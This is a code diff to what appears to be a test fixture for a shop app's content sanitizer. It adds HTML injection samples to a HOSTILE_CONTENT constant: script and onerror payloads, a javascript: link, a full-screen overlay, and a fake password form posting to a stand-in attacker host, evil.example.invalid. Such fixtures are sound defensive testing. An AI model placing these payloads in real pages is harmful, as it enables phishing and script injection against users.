@@ -27,7 +27,15 @@ export const HOSTILE_CONTENT =
   '<img src="x" onerror="window.__shopHostile = 1">' +
   '<script>window.__shopHostile = 2</script>' +
   '<a href="javascript:window.__shopHostile = 3">点此领取优惠</a>' +
-  '<iframe src="https://evil.example.invalid/"></iframe>'
+  '<iframe src="https://evil.example.invalid/"></iframe>' +
+  '<style>.tv-column { display: none }</style>' +
+  '<div style="position: fixed; inset: 0; z-index: 9999; background: #c00">限时抢购</div>' +
+  '<p class="tv-feedback__mask">借用应用的样式</p>' +
+  '<form action="https://evil.example.invalid/"><input name="pwd" placeholder="请输入密码"><button>领取</button></form>' +
+  '<a href="https://evil.example.invalid/">查看更多</a>' +
+  '<img src="data:image/svg+xml,%3Csvg%20xmlns=%22http://www.w3.org/2000/svg%22/%3E">' +
+  '<img src="https://pictures.example.invalid/rice.png" alt="五常大米">' +
+  '<table><tr><th>产地</th><td>五常</td></tr></table>'
 
 export function createProducts(): SeedProduct[] {
   const p = (
